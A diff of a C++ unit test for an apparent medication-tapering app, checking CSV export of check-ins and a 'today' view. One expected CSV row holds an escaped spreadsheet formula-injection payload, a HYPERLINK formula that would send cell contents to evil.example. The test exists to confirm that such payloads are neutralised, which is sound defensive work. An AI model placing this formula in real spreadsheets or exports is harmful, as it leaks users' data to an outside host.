@@ -145,17 +145,17 @@ TEST_F(CompanionTest, CsvOfTheCheckIns) {
   EXPECT_EQ(csv.text,
             "date,step,planned mg,taken mg,anxiety,sleep,hours slept,note\r\n"
             // A note a spreadsheet would run is written as text.
-            "2026-02-27,Initial,7.5,7.5,,,,\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A2,"
+            "2026-02-27,Initial,7.50,7.50,,,,\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A2,"
             "\"\"help\"\")\"\r\n"
-            "2026-03-19,2,6.76875,6.5,4,,7,\"slept, badly\"\r\n"
-            "2026-03-20,2,6.76875,skipped,,2,,'=1+1\r\n");
+            "2026-03-19,2,6.77,6.5,4,,7,\"slept, badly\"\r\n"
+            "2026-03-20,2,6.77,skipped,,2,,'=1+1\r\n");
 }
 
 TEST_F(CompanionTest, TodayAndItsOffers) {
   TodayView today = planner->today();
   EXPECT_EQ(today.headline, "Step 2 of 53, day 6 of 14");
   EXPECT_EQ(today.position, 2);
-  EXPECT_EQ(today.nextCutText, "Next cut on 29th Mar 2026: 6.43 mg a day");
+  EXPECT_EQ(today.nextStepText, "Next cut on 29th Mar 2026: 6.43 mg a day");
   EXPECT_FALSE(today.holdOffered);
   EXPECT_FALSE(today.continueAmount);
 
